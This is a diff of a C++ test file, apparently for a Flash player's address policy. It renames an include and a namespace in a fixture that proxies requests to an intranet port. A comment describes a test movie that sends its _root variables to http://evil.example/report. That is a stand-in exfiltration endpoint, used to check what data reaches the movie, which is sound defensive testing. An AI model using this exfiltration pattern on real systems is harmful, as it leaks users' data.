@@ -6,7 +6,7 @@
 // into _root, the third sends _root's variables to http://evil.example/report
 // as a GET query, so the reports tell what reached the movie.
 
-#include "platform/http/address_policy.h"
+#include "player/address_policy.h"
 #include "tests/support/swf.h"
 #include "tests/ui/window_fixture.h"
 
@@ -52,8 +52,8 @@ void ModuleNetworkTest::init() {
             const std::string& t = req.target;
             // As a real proxy would, it resolves every spelling of the intranet's
             // address and forwards the request there.
-            if (const auto o = platform::originOf(t);
-                o && o->port == intranetPort && !platform::isPublicHost(o->host)) {
+            if (const auto o = player::originOf(t);
+                o && o->port == intranetPort && !player::isPublicHost(o->host)) {
                 httplib::Client inside("127.0.0.1", intranetPort);
                 const auto path = t.substr(t.find('/', t.find("://") + 3));
                 if (const auto answer = inside.Get(path.c_str()))
